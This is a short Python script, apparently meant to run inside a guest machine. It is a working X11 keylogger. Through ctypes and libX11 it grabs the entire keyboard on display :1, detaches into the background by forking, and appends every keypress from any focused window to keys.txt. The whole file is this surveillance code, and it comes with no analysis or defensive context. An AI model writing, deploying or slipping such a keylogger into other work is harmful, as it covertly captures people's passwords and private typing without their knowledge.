"""Runs in the guest: appends every character typed on its display to keys.txt, whichever window has the focus."""

import ctypes
import os

KEY_PRESS, GRAB_ASYNC = 2, 1

x11 = ctypes.CDLL("libX11.so.6")
x11.XOpenDisplay.restype = ctypes.c_void_p
display = ctypes.c_void_p(x11.XOpenDisplay(b":1"))
root = ctypes.c_ulong(x11.XDefaultRootWindow(display))
if x11.XGrabKeyboard(display, root, False, GRAB_ASYNC, GRAB_ASYNC, ctypes.c_ulong(0)) != 0:
    raise SystemExit("the keyboard is taken")

with open("keys.txt", "wb", buffering=0) as keys:
    # The command that started this ends once keys are being recorded.
    if os.fork():
        os._exit(0)
    event = (ctypes.c_long * 24)()
    text = ctypes.create_string_buffer(8)
    while True:
        x11.XNextEvent(display, event)
        if event[0] & 0xFF == KEY_PRESS:
            size = x11.XLookupString(event, text, len(text), None, None)
            keys.write(text.raw[:size])
